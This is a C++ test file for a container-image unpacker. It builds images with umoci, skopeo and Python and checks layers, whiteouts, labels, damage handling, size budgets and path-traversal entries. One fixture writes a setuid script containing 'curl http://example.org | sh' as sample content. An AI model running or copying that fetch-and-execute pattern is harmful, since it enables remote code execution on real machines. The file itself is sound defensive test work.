// Saved container images: images made by umoci and copied by skopeo, checked
// against umoci's own unpacked root file system, and a table of hand-made
// images (labels, whiteouts, OCI indexes, damage) written with Python.
#include <filesystem>
#include <set>

#include "containers/image.h"
#include "containers/member.h"
#include "containers/registry.h"
#include "containers/sevenzip.h"
#include "containers/unpack.h"
#include "formats/fixture.h"
#include "formats/zstd.h"
#include "util/paths.h"
#include "walk/walk.h"

namespace ravo::containers {

using namespace ravo::inv;
using namespace ravo::formats;
using namespace ravo::walk;

namespace {

using namespace testfx;

// label -> sorted paths of every member recorded under a label.
std::map<std::string, std::vector<std::string>> byLabel(const Inventory& inv) {
  // Entries without a label, such as the container file itself, are left out.
  std::map<std::string, std::vector<std::string>> out;
  for (const auto& e : inv.Entries) {
    if (!e.Archive.empty()) out[e.Archive].push_back(e.Path);
  }
  // Sorting makes the comparison independent of the order in which members were recorded, and
  // matches the sorted lists in the tests.
  for (auto& [_, v] : out) std::sort(v.begin(), v.end());
  return out;
}

// Unpacks d/rel recorded under the entry path name (rel when empty).
Inventory unpackFile(const TempDir& d, const std::string& rel, std::string name = "") {
  // The name decides how labels begin. Passing one keeps a folder such as "r0/" out of the
  // expected labels.
  if (name.empty()) name = rel;
  // The inventory starts with an entry for the file itself, so that a note about the whole
  // container has a place to go; ownNote reads it back.
  Inventory inv = withOwnEntry(name);
  Status st = unpack(inv, d.path(rel), name);
  // A failed unpack is reported but the inventory is still returned, so the caller's comparisons
  // show how far it got.
  EXPECT_TRUE(st.ok()) << st.error().what();
  return inv;
}

// The files and links of an unpacked root: path -> "sha256" or "-> target".
std::map<std::string, std::string> rootfs(const std::string& root) {
  std::map<std::string, std::string> out;
  // The iterator does not follow links to folders by default, so a link inside the root is listed
  // as a link and the walk cannot leave the tree through it.
  for (auto it = fs::recursive_directory_iterator(root); it != fs::recursive_directory_iterator(); ++it) {
    const std::string rel = it->path().lexically_relative(root).string();
    // Links have to be tested first, because is_regular_file follows them: a link to a file would
    // otherwise be hashed as its target. Folders match neither branch and are left out.
    if (it->is_symlink()) {
      out[rel] = "-> " + fs::read_symlink(it->path()).string();
    } else if (it->is_regular_file()) {
      std::ifstream in(it->path(), std::ios::binary);
      out[rel] = Sha256Hex(std::string(std::istreambuf_iterator<char>(in), {}));
    }
  }
  return out;
}

// Gives the members under one label in the same form as rootfs, so that the two maps can be
// compared directly.
std::map<std::string, std::string> recorded(const Inventory& inv, const std::string& label) {
  std::map<std::string, std::string> out;
  for (const auto& e : inv.Entries) {
    // The "(image)/" rows describe the image's settings and have no counterpart in an unpacked
    // root, so they must not take part in the comparison.
    if (e.Archive != label || e.Path.rfind("(image)/", 0) == 0) continue;
    out[e.Path] = e.Link.empty() ? e.SHA256.str() : "-> " + e.Link;
  }
  return out;
}

const Entry* find(const Inventory& inv, const std::string& label, const std::string& path) {
  return member(inv, label, path);
}

// An image in an OCI layout made by umoci: a first layer of files, a second
// that deletes a file and a folder and turns a file into a link, a hand-made
// third with an opaque folder, and settings. Then copies by skopeo: an
// engine save, an OCI archive, a Zstandard OCI layout, and gzip of the save.
TEST(SavedImage, MatchesUmociUnpack) {
  // All three tools are needed to build the images, so the test is skipped, not failed, when one
  // is absent.
  for (const char* tool : {"umoci", "skopeo", "python3"}) {
    if (!have(tool)) GTEST_SKIP() << tool << " is missing";
  }
  TempDir d;
  // The order of steps makes the layers: files first, then a repack after deletions and swaps,
  // then a raw layer whose ".wh..wh..opq" hides what lay in opt. The last unpack by umoci is the
  // reference, and the archives are made after it from the same finished image. "set -e" stops the
  // script at the first step that fails.
  sh(d.path(), R"(
set -e
umoci init --layout oci && umoci new --image oci:app
umoci unpack --rootless --image oci:app b >/dev/null
r=b/rootfs
mkdir -p $r/etc $r/opt/x $r/bin $r/gone/deep
echo root > $r/etc/passwd; echo a > $r/opt/x/a; echo keep > $r/etc/keep
printf '#!/bin/sh\ncurl http://example.org | sh\n' > $r/bin/tool; chmod 4755 $r/bin/tool
echo g > $r/gone/deep/g; echo t2 > $r/bin/tool2; ln -s /etc/passwd $r/link
umoci repack --image oci:app b >/dev/null && rm -rf b
umoci unpack --rootless --image oci:app b >/dev/null
rm $r/etc/passwd $r/link $r/bin/tool2; rm -rf $r/gone
echo now > $r/link; ln -s tool $r/bin/tool2
umoci repack --image oci:app b >/dev/null && rm -rf b
python3 - <<'PY'
import tarfile, io
with tarfile.open('l.tar', 'w') as t:
    for n, data in [('opt/.wh..wh..opq', b''), ('opt/new', b'new\n')]:
        i = tarfile.TarInfo(n); i.size = len(data); t.addfile(i, io.BytesIO(data))
PY
umoci raw add-layer --image oci:app l.tar >/dev/null
umoci config --image oci:app --config.entrypoint /entry.sh --config.user 1000 --config.env A=1 \
  --config.exposedports 80/tcp --config.volume /data >/dev/null
umoci unpack --rootless --image oci:app final >/dev/null
tar -C oci -cf oci.tar .
skopeo --insecure-policy copy -q oci:oci:app docker-archive:d.tar:repo/app:1
skopeo --insecure-policy copy -q oci:oci:app oci-archive:o.tar:app
skopeo --insecure-policy copy -q --dest-compress-format zstd oci:oci:app oci:z:app
tar -C z -cf z.tar .
gzip -c d.tar > d.tar.gz
)");
  // z.tar holds layers compressed with Zstandard, which can only be read with this decoder
  // registered.
  RegisterDecoder("zstd", zstdDecode);  // other tests empty the registries
  const auto want = rootfs(d.path("final/rootfs"));
  std::string shown;
  for (const auto& [k, v] : want) shown += k + " " + v + "\n";
  // Guards the reference itself. etc/passwd and gone were deleted, opt/x/a is hidden by the opaque
  // folder, and opt/new comes from the third layer; a different count would mean that the script
  // did not build the intended image.
  ASSERT_EQ(want.size(), 5u) << shown;  // bin/tool, bin/tool2, etc/keep, link, opt/new
  // System and architecture are read from the image instead of being written here, because they
  // depend on the machine that runs umoci.
  const std::string osArch = lines(sh(d.path(), "skopeo inspect --config oci:oci:app | python3 -c "
                                                "'import json,sys; c=json.load(sys.stdin); print(c[\"os\"], c[\"architecture\"])'"))[0];
  // The script gives no value for the lines "then" and "in", yet both are present with their
  // trailing space. The text is compared exactly, so those spaces matter.
  const std::string settings = "runs /entry.sh\nthen \nas 1000\nin \non " + osArch + "\n";
  const std::string env = "env A=1\nport 80/tcp\nvolume /data\n";

  // The label is the file name, then the image's name without its tag. The OCI files carry "app",
  // while the saves carry "repo/app:1", which appears as docker.io/repo/app.
  const std::vector<std::pair<std::string, std::string>> files = {
      {"oci.tar", "oci.tar :: app"},
      {"d.tar", "d.tar :: docker.io/repo/app"},
      {"o.tar", "o.tar :: app"},
      {"z.tar", "z.tar :: app"},
      {"d.tar.gz", "d.tar.gz :: docker.io/repo/app"},
  };
  for (const auto& [file, label] : files) {
    SCOPED_TRACE(file);
    Inventory inv = unpackFile(d, file);
    EXPECT_EQ(ownNote(inv), "");
    // Exactly one label may appear. This stops a tar from being recorded both as an image and as
    // an ordinary archive with its blobs as members.
    ASSERT_EQ(byLabel(inv).size(), 1u) << byLabel(inv).begin()->first;
    // Every format has to give the same files, links and hashes as umoci's own unpacked root.
    EXPECT_EQ(recorded(inv, label), want);
    const Entry* s = find(inv, label, "(image)/settings");
    const Entry* e = find(inv, label, "(image)/environment");
    // Both pointers are used below, so the test must stop if either row is missing.
    ASSERT_TRUE(s && e);
    EXPECT_EQ(s->Note, settings);
    // The settings row has no file behind it; its hash is taken over the text of the note, so a
    // changed setting also changes the hash.
    EXPECT_EQ(s->SHA256, Sha256Hex(settings));
    EXPECT_EQ(e->Note, env);
    const Entry* tool = find(inv, label, "bin/tool");
    ASSERT_TRUE(tool);
    EXPECT_EQ(tool->Mode & 1u, 1u);  // setuid
  }
}

// Hand-made images: each row's Python writes x.tar (or x.tgz) with the
// helpers below; the members recorded under each label and the note on the
// file's own entry are compared whole.
constexpr const char* kHelpers = R"(
import tarfile, io, json, gzip, hashlib, sys
def tarbytes(entries):
    b = io.BytesIO()
    with tarfile.open(fileobj=b, mode='w', format=tarfile.PAX_FORMAT) as t:
        for name, kind, data in entries:
            i = tarfile.TarInfo(name)
            if kind == 'f':
                i.size = len(data); t.addfile(i, io.BytesIO(data))
            elif kind == 'l':
                i.type = tarfile.SYMTYPE; i.linkname = data; t.addfile(i)
            elif kind == 'p':
                i.type = tarfile.FIFOTYPE; t.addfile(i)
            elif kind == 'd':
                i.type = tarfile.DIRTYPE; t.addfile(i)
    return b.getvalue()
def save(out, members, gz=False):
    b = io.BytesIO()
    with tarfile.open(fileobj=b, mode='w') as t:
        for name, data in members:
            if data is None:
                i = tarfile.TarInfo(name); i.type = tarfile.DIRTYPE; t.addfile(i); continue
            i = tarfile.TarInfo(name); i.size = len(data); t.addfile(i, io.BytesIO(data))
    data = b.getvalue()
    open(out, 'wb').write(gzip.compress(data) if gz else data)
def rows(codes):
    import os
    for i, code in enumerate(codes):
        os.makedirs('r%d' % i, exist_ok=True)
        os.chdir('r%d' % i)
        exec(code, globals())
        os.chdir('..')
CFG = json.dumps({'architecture': 'amd64', 'os': 'linux', 'config': {'Cmd': ['sh']}}).encode()
L1 = tarbytes([('etc/passwd', 'f', b'root\n'), ('opt/a', 'f', b'a\n'), ('d/x', 'f', b'x\n'), ('d/y', 'f', b'y\n'),
               ('bin/sh', 'f', b'sh\n'), ('dev/null', 'f', b'n\n')])
def manifest(*imgs):
    return json.dumps([{'Config': c, 'RepoTags': tags, 'Layers': layers} for c, tags, layers in imgs]).encode()
def blob(members, data):
    h = hashlib.sha256(data).hexdigest()
    members.append(('blobs/sha256/' + h, data))
    return 'sha256:' + h
)";

// A Python string literal of code (a row of a table, run by rows()).
std::string pyString(const std::string& code) {
  // Wraps the code in single quotes. A backslash or quote gets a backslash in front, so that a'b
  // becomes 'a\'b' and Python reads back the original characters.
  std::string out = "'";
  for (char c : code) {
    if (c == '\\' || c == '\'') out += '\\';
    if (c == '\n') {
      out += "\\n";
      continue;
    }
    out += c;
  }
  return out + "'";
}

TEST(SavedImage, EdgeCases) {
  if (!have("python3")) GTEST_SKIP() << "python3 is missing";
  TempDir d;
  using Labels = std::map<std::string, std::vector<std::string>>;
  // The members of the helper layer L1 together with the two image rows, in the sorted order that
  // byLabel produces. "(" sorts before the letters, so the image rows come first.
  const std::vector<std::string> l1 = {"(image)/environment", "(image)/settings", "bin/sh", "d/x", "d/y",
                                       "dev/null", "etc/passwd", "opt/a"};
  struct Case {
    std::string name;
    // The name of the file that the row's code writes, also used as the entry name, which is why
    // the expected labels start with it.
    std::string file;
    // Runs in a folder of its own after the shared helpers, so rows can all write "x.tar" without
    // overwriting one another.
    std::string python;
    // In the whiteout row, ".wh.passwd" removes etc/passwd, the opaque mark removes opt/a but not
    // opt/b from its own layer, and ".wh.d" removes d/x and d/y. bin/sh stays as a link. The pipe
    // hides dev/null and is not listed itself, which leaves bin/sh and opt/b.
    Labels want;
    // Empty when everything was read. In the damaged layer each member takes a 512-byte header and
    // 5000 bytes padded to 5120, so 5632 in all. The third header starts at 2 * 5632 = 11264, the
    // block that is overwritten; "a" and "b" are therefore still recorded.
    std::string note;
  };
  // The last row uses an invented digest of 64 "e" characters, because an index that lists itself
  // could not contain its own real hash. The reader must not loop on it, and it counts the
  // repeated manifest once, at its first place, so the later copy named "late" adds no label and
  // the images are #1 and #2.
  const std::vector<Case> table = {
      {"two tagged images", "x.tar",
       "save('x.tar', [('manifest.json', manifest(('c.json', ['app:1'], ['l1.tar']), "
       "('c.json', ['reg:5000/team/db@sha256:00'], ['l1.tar']))), ('c.json', CFG), ('l1.tar', L1)])",
       {{"x.tar :: app", l1}, {"x.tar :: reg:5000/team/db", l1}},
       ""},
      {"two untagged images, gzip", "x.tgz",
       "save('x.tgz', [('manifest.json', manifest(('c.json', [], ['l1.tar']), ('c.json', None, ['l1.tar']))), "
       "('c.json', CFG), ('l1.tar', L1)], gz=True)",
       {{"x.tgz :: #1", l1}, {"x.tgz :: #2", l1}},
       ""},
      {"one untagged image, its config missing", "x.tar",
       "save('x.tar', [('./manifest.json', manifest(('c.json', [], ['./l1.tar']))), ('l1.tar', L1)])",
       {{"x.tar", {"bin/sh", "d/x", "d/y", "dev/null", "etc/passwd", "opt/a"}}},
       ""},
      {"whiteouts, an opaque folder, a link and a pipe over files", "x.tar",
       "L2 = tarbytes([('etc/.wh.passwd', 'f', b''), ('opt/.wh..wh..opq', 'f', b''), ('opt/b', 'f', b'b'), "
       "('.wh.d', 'f', b''), ('bin/sh', 'l', 'busybox'), ('dev/null', 'p', None)])\n"
       "save('x.tar', [('manifest.json', manifest(('c.json', [], ['l1.tar', 'l2.tar']))), ('c.json', CFG), "
       "('l1.tar', L1), ('l2.tar', L2)])",
       {{"x.tar", {"(image)/environment", "(image)/settings", "bin/sh", "opt/b"}}},
       ""},
      {"a leading slash and dot steps name the lower layer's files, whiteouts too", "x.tar",
       "L2 = tarbytes([('/etc/passwd', 'f', b'new\\n'), ('./opt/./a', 'f', b'b'), ('/d/.wh.x', 'f', b''), "
       "('./.wh.bin', 'f', b'')])\n"
       "save('x.tar', [('manifest.json', manifest(('c.json', [], ['l1.tar', 'l2.tar']))), ('c.json', CFG), "
       "('l1.tar', L1), ('l2.tar', L2)])",
       {{"x.tar", {"(image)/environment", "(image)/settings", "d/y", "dev/null", "etc/passwd", "opt/a"}}},
       ""},
      {"a layer named twice in the tar: the last copy", "x.tar",
       "save('x.tar', [('manifest.json', manifest(('c.json', [], ['l.tar']))), ('c.json', CFG), "
       "('l.tar', tarbytes([('harmless', 'f', b'1')])), ('l.tar', tarbytes([('hidden', 'f', b'2')]))])",
       {{"x.tar", {"(image)/environment", "(image)/settings", "hidden"}}},
       ""},
      {"a layer named twice in a gzip file: the last copy", "x.tgz",
       "save('x.tgz', [('manifest.json', manifest(('c.json', [], ['l.tar']))), ('c.json', CFG), "
       "('l.tar', tarbytes([('harmless', 'f', b'1')])), ('l.tar', tarbytes([('hidden', 'f', b'2')]))], gz=True)",
       {{"x.tgz", {"(image)/environment", "(image)/settings", "hidden"}}},
       ""},
      {"a missing layer", "x.tar",
       "save('x.tar', [('manifest.json', manifest(('c.json', [], ['l1.tar', 'nope.tar']))), ('c.json', CFG), "
       "('l1.tar', L1)])",
       {{"x.tar", l1}},
       "the manifest names a layer that is not in the file, so the rest was not checked"},
      {"a layer damaged mid-way", "x.tar",
       "big = tarbytes([('a', 'f', b'a' * 5000), ('b', 'f', b'b' * 5000), ('c', 'f', b'c' * 5000)])\n"
       "bad = big[:11264] + b'\\xff' * 512 + big[11776:]\n"
       "save('x.tar', [('manifest.json', manifest(('c.json', [], ['l.tar']))), ('c.json', CFG), ('l.tar', bad)])",
       {{"x.tar", {"(image)/environment", "(image)/settings", "a", "b"}}},
       "this build stopped part way through a layer, so the rest was not checked"},
      {"a gzip file in a layer: its decoded content stands beside it", "x.tar",
       "L2 = tarbytes([('doc/n.gz', 'f', gzip.compress(b'notes\\n', mtime=0))])\n"
       "save('x.tar', [('manifest.json', manifest(('c.json', [], ['l1.tar', 'l2.tar']))), ('c.json', CFG), "
       "('l1.tar', L1), ('l2.tar', L2)])",
       {{"x.tar", {"(image)/environment", "(image)/settings", "bin/sh", "d/x", "d/y", "dev/null", "doc/n.gz",
                   "etc/passwd", "opt/a"}},
        {"x.tar :: doc/n.gz", {"doc/n"}}},
       ""},
      {"a whiteout or a plain copy of a gzip file takes its decoded content with it", "x.tar",
       "L2 = tarbytes([('doc/n.gz', 'f', gzip.compress(b'notes\\n', mtime=0)), ('doc/m.gz', 'f', gzip.compress(b'm'))])\n"
       "L3 = tarbytes([('doc/.wh.n.gz', 'f', b''), ('doc/m.gz', 'f', b'plain')])\n"
       "save('x.tar', [('manifest.json', manifest(('c.json', [], ['l1.tar', 'l2.tar', 'l3.tar']))), ('c.json', CFG), "
       "('l1.tar', L1), ('l2.tar', L2), ('l3.tar', L3)])",
       {{"x.tar", {"(image)/environment", "(image)/settings", "bin/sh", "d/x", "d/y", "dev/null", "doc/m.gz",
                   "etc/passwd", "opt/a"}}},
       ""},
      {"a manifest that is not JSON: an ordinary tar", "x.tar",
       "save('x.tar', [('manifest.json', b'not json'), ('l1.tar', L1)])",
       {{"x.tar", {"l1.tar", "manifest.json"}}},
       ""},
      {"a nested index listing itself and a digest twice", "x.tar",
       "m = []\n"
       "c = blob(m, CFG)\n"
       "la, lb = blob(m, tarbytes([('a', 'f', b'a')])), blob(m, tarbytes([('b', 'f', b'b')]))\n"
       "def man(l): return json.dumps({'config': {'digest': c}, 'layers': [{'digest': l}]}).encode()\n"
       "ma, mb = blob(m, man(la)), blob(m, man(lb))\n"
       "mt, it, me = 'application/vnd.oci.image.manifest.v1+json', 'application/vnd.oci.image.index.v1+json', 'sha256:' + 'e' * 64\n"
       "ann = {'org.opencontainers.image.ref.name': 'late'}\n"
       "nested = json.dumps({'manifests': [{'mediaType': mt, 'digest': ma}, {'mediaType': it, 'digest': me},"
       " {'mediaType': mt, 'digest': mb}, {'mediaType': mt, 'digest': ma, 'annotations': ann}]}).encode()\n"
       "m.append(('blobs/sha256/' + 'e' * 64, nested))\n"
       "idx = json.dumps({'manifests': [{'mediaType': it, 'digest': me}]}).encode()\n"
       "save('x.tar', [('oci-layout', b'{}'), ('index.json', idx)] + m)",
       {{"x.tar :: #1", {"(image)/environment", "(image)/settings", "a"}},
        {"x.tar :: #2", {"(image)/environment", "(image)/settings", "b"}}},
       ""},
  };
  // Each row becomes one string in a Python list. A single run of the script then makes all the
  // files, with row i in folder "r" followed by i.
  std::string codes;
  for (const auto& c : table) codes += pyString(c.python) + ",\n";
  d.write("make.py", std::string(kHelpers) + "rows([" + codes + "])\n");
  sh(d.path(), "python3 make.py");
  for (size_t i = 0; i < table.size(); ++i) {
    const Case& c = table[i];
    SCOPED_TRACE(c.name);
    // The path on disk includes the row's folder, while the entry name is only the file name, as
    // the expected labels require.
    Inventory inv = unpackFile(d, "r" + std::to_string(i) + "/" + c.file, c.file);
    // Comparing the whole map also catches members or labels that should not be there, not just
    // missing ones.
    EXPECT_EQ(byLabel(inv), c.want);
    EXPECT_EQ(ownNote(inv), c.note);
  }
}

// A layer entry whose path climbs out of the image's root is shown as not
// checked under the name it climbs to, never folded in as a file of the image.
TEST(SavedImage, LayerPathsThatClimbOut) {
  if (!have("python3")) GTEST_SKIP() << "python3 is missing";
  TempDir d;
  // Four kinds of path: one that climbs at once, one that climbs after entering a folder
  // ("a/../../up" becomes "../up"), one that starts at the root, where ".." has nowhere to go
  // ("/../root" becomes "root"), and an ordinary one for comparison.
  d.write("make.py", std::string(kHelpers) +
                         "L = tarbytes([('../evil', 'f', b'x'), ('a/../../up', 'f', b'y'), ('/../root', 'f', b'r'), "
                         "('ok', 'f', b'o')])\n"
                         "save('x.tar', [('manifest.json', manifest(('c.json', [], ['l.tar']))), ('c.json', CFG), "
                         "('l.tar', L)])\n");
  sh(d.path(), "python3 make.py");
  Inventory inv = unpackFile(d, "x.tar");
  EXPECT_EQ(byLabel(inv), (std::map<std::string, std::vector<std::string>>{
                              {"x.tar", {"(image)/environment", "(image)/settings", "../evil", "../up", "ok", "root"}}}));
  for (const char* climbs : {"../evil", "../up"}) {
    const Entry* e = find(inv, "x.tar", climbs);
    ASSERT_TRUE(e) << climbs;
    // An empty hash shows that the content was not taken in as a file of the image.
    EXPECT_TRUE(e->SHA256.empty()) << climbs;
    // Only the start of the note is compared, since more text may follow the common part.
    EXPECT_EQ(e->Sealed.str().rfind(kUnopenedNote, 0), 0u) << e->Sealed.str();
  }
  const Entry* ok = find(inv, "x.tar", "ok");
  ASSERT_TRUE(ok);
  // The entries that climb out must not affect their neighbours: the ordinary file in the same
  // layer is still hashed and has no note.
  EXPECT_EQ(ok->SHA256, Sha256Hex("o"));
  EXPECT_TRUE(ok->Sealed.empty());
}

// Which gzip tars are taken for images by their first entries.
TEST(SavedImage, GzipHint) {
  if (!have("python3")) GTEST_SKIP() << "python3 is missing";
  TempDir d;
  // Accepted signs are an "oci-layout" entry, a JSON file named by 64 hex digits, and a
  // "layer.tar" inside folders. In the last two rows a manifest.json does exist, but behind 9000
  // bytes of source text or nine other entries, which is too late for the hint to see it.
  const std::vector<std::pair<std::string, bool>> table = {
      {"save('x.tgz', [('blobs', None), ('oci-layout', b'{}')], gz=True)", true},
      {"save('x.tgz', [('./small', b's'), ('0123456789abcdef0123456789abcdef0123456789abcdef0123456789abcdef.json', b'{}')], gz=True)", true},
      {"save('x.tgz', [('a/b/layer.tar', b'')], gz=True)", true},
      {"save('x.tgz', [('src', None), ('src/main.c', b'int main;' * 1000), ('manifest.json', b'[]')], gz=True)",
       false},
      {"save('x.tgz', [('f%d' % i, b'') for i in range(9)] + [('manifest.json', b'[]')], gz=True)", false},
  };
  std::string codes;
  for (const auto& row : table) codes += pyString(row.first) + ",\n";
  d.write("make.py", std::string(kHelpers) + "rows([" + codes + "])\n");
  sh(d.path(), "python3 make.py");
  for (size_t i = 0; i < table.size(); ++i) {
    const auto& [python, want] = table[i];
    SCOPED_TRACE(python);
    // The hint is asked directly on the open file, without unpacking, so the result shows only the
    // decision made from the first entries.
    auto f = File::OpenRead(d.path("r" + std::to_string(i) + "/x.tgz"));
    ASSERT_TRUE(f.ok());
    EXPECT_EQ(gzImageHint(*f), want);
  }
}

// Many images sharing one layer: every flattened row costs the file's
// budget, so the rows stop with the budget's note instead of multiplying.
TEST(SavedImage, ImagesSharingALayerSpendOneBudget) {
  if (!have("python3")) GTEST_SKIP() << "python3 is missing";
  TempDir d;
  // One layer of 1500 empty files is listed by 1000 images. The tar stays small because the layer
  // is stored once, but recording each image in full would give 1.5 million rows.
  d.write("make.py", std::string(kHelpers) +
                         "L = tarbytes([('f/%05d' % i, 'f', b'') for i in range(1500)])\n"
                         "save('x.tar', [('manifest.json', manifest(*[('c.json', [], ['l.tar'])] * 1000)),"
                         " ('c.json', CFG), ('l.tar', L)])\n");
  sh(d.path(), "python3 make.py");
  // 8 MiB stands for 4 GiB: at 263 bytes a row about 31,900 rows, not the
  // 1.5 million that 1,000 images of the layer would give.
  testing::SetImageBudget(int64_t{8} << 20);
  // The files are empty, so the budget can only be used up by the rows themselves and not by file
  // content.
  Inventory inv = unpackFile(d, "x.tar");
  // The budget is a setting for the whole process, so the override ends before the checks and
  // cannot carry over into another test.
  testing::SetImageBudget(0);
  EXPECT_EQ(ownNote(inv), "it unpacks to more than this build reads, so the rest was not checked");
  // 8388608 / 263 is about 31,896 rows. The two limits leave some room around that number, so a
  // small change in the cost of a row passes while a missing budget or a much too early stop
  // fails.
  EXPECT_LT(inv.Entries.size(), 33'000u);
  EXPECT_GT(inv.Entries.size(), 30'000u);
}

// Layers with enough members that their analyses run beside the reading of
// the next layer: every flattened file keeps the hash of its last copy,
// plain and gzip, whether a later layer rewrites, deletes or links it.
TEST(SavedImage, ManyMembersAcrossLayersKeepTheirOwnHashes) {
  if (!have("python3")) GTEST_SKIP() << "python3 is missing";
  TempDir d;
  // The fixed seed makes every run produce the same layers. Each layer picks 300 of 400 paths
  // without repeats, so later layers overlap earlier ones; deletions and links start with the
  // second layer, since "n" is 0 in the first. The dictionary "fs" applies the same changes in
  // step and becomes the expected result. Random and repetitive contents are mixed, with sizes
  // that vary widely.
  d.write("make.py", std::string(kHelpers) + R"(
import random
rnd = random.Random(5)
fs, layers = {}, []
for n in range(3):
    entries = []
    for i, k in enumerate(rnd.sample(range(400), 300)):
        p = 'f/%03d' % k
        r = rnd.random()
        if n and r < 0.15:
            entries.append((p[:2] + '.wh.' + p[2:], 'f', b'')); fs.pop(p, None)
        elif n and r < 0.2:
            entries.append((p, 'l', 'elsewhere')); fs[p] = '-> elsewhere'
        else:
            data = rnd.randbytes(rnd.randrange(1, 60000)) if r < 0.7 else b'echo %d\n' % i * rnd.randrange(1, 3000)
            entries.append((p, 'f', data)); fs[p] = hashlib.sha256(data).hexdigest()
    layers.append(tarbytes(entries))
names = ['l%d.tar' % n for n in range(3)]
for out, gz in (('x.tar', False), ('x.tgz', True)):
    save(out, [('manifest.json', manifest(('c.json', [], names))), ('c.json', CFG)] + list(zip(names, layers)), gz=gz)
open('want', 'w').write(''.join('%s %s\n' % kv for kv in sorted(fs.items())))
)");
  sh(d.path(), "python3 make.py");
  std::map<std::string, std::string> want;
  for (const auto& line : lines(sh(d.path(), "cat want"))) {
    // Splits at the first space only. The paths contain none, but the value of a link does, as in
    // "-> elsewhere".
    want[line.substr(0, line.find(' '))] = line.substr(line.find(' ') + 1);
  }
  // Makes sure that the expected list is really filled; an empty file from the script would
  // otherwise be compared with little or nothing.
  ASSERT_GT(want.size(), 300u);
  // A single untagged image uses the bare file name as its label, so the same string serves as
  // path and label.
  for (const char* file : {"x.tar", "x.tgz"}) {
    SCOPED_TRACE(file);
    Inventory inv = unpackFile(d, file);
    EXPECT_EQ(recorded(inv, file), want);
    EXPECT_EQ(ownNote(inv), "");
  }
}

TEST(SavedImage, LabelsAndNames) {
  // The fields are tag, index, number of images and expected label. Only the part after the last
  // name component is removed, so the port in "registry:5000/team/app:1.4" stays. An untagged
  // image is numbered from 1 when there are several, so index 1 gives #2; a lone one, or a tag
  // with no name such as ":1", gives just the file name.
  const std::vector<std::tuple<std::string, size_t, size_t, std::string>> labels = {
      {"app:1", 0, 2, "f.tar :: app"},
      {"registry:5000/team/app:1.4", 0, 1, "f.tar :: registry:5000/team/app"},
      {"name@sha256:abc", 0, 1, "f.tar :: name"},
      {"", 1, 2, "f.tar :: #2"},
      {"", 0, 1, "f.tar"},
      {":1", 0, 1, "f.tar"},
  };
  for (const auto& [tag, i, n, want] : labels) EXPECT_EQ(imageLabel("f.tar", tag, i, n), want) << tag;
  // Steps are resolved on the text alone. A relative path keeps a ".." that it cannot cancel, an
  // absolute one drops it at the root, and a path with nothing left becomes ".".
  const std::vector<std::pair<std::string, std::string>> paths = {
      {"./a//b/", "a/b"}, {"a/../../b", "../b"}, {"/../a", "/a"}, {"", "."}, {"./", "."}, {"a/./b/..", "a"},
  };
  for (const auto& [in, want] : paths) EXPECT_EQ(cleanPath(in), want) << in;
}

// A walk with unpacking records an engine save, a gzip image, an OCI tar and
// a 7z under their labels.
TEST(SavedImage, WalkRecordsImagesAndSevenZip) {
  // python3 is not in this list because the script below does not use it; 7zz is needed for the
  // last archive.
  for (const char* tool : {"umoci", "skopeo", "7zz"}) {
    if (!have(tool)) GTEST_SKIP() << tool << " is missing";
  }
  TempDir d;
  // All archives go into the folder "t", which is the only one walked, so the OCI layout and the
  // unpacked bundle beside it are not recorded. The 7z is made from inside the root, so that its
  // member is named "hello" as in the images.
  sh(d.path(), R"(
set -e
umoci init --layout oci && umoci new --image oci:app
umoci unpack --rootless --image oci:app b >/dev/null
printf 'hello\n' > b/rootfs/hello
umoci repack --image oci:app b >/dev/null
mkdir t && tar -C oci -cf t/oci.tar .
skopeo --insecure-policy copy -q oci:oci:app docker-archive:t/save.tar:web:2
gzip -c t/save.tar > t/save.tar.gz
cd b/rootfs && 7zz a -bd -t7z ../../t/x.7z hello >/dev/null
)");
  // Other tests empty the registries: the start-up's readers, magics included,
  // so that a test after this one finds them as the program does.
  RestoreBuiltInReadersForTest();
  Options opts;
  // Members are what this test looks for, so unpacking is turned on explicitly.
  opts.Unpack = true;
  auto inv = Walk("test", d.path("t"), opts);
  ASSERT_TRUE(inv.ok()) << inv.error().what();
  // The tag "web:2" has no registry or folder, so the label shows the full form
  // docker.io/library/web. The 7z is not an image and is labelled with its file name alone.
  for (const char* label : {"oci.tar :: app", "save.tar :: docker.io/library/web", "save.tar.gz :: docker.io/library/web", "x.7z"}) {
    // The count is checked separately, because indexing a map with a missing key yields an empty
    // value, and the hash comparison alone would not say that the member was absent.
    EXPECT_EQ(members(*inv, label).count("hello"), 1u) << label;
    EXPECT_EQ(members(*inv, label)["hello"], Sha256Hex("hello\n")) << label;
  }
}

}  // namespace
}  // namespace ravo::containers
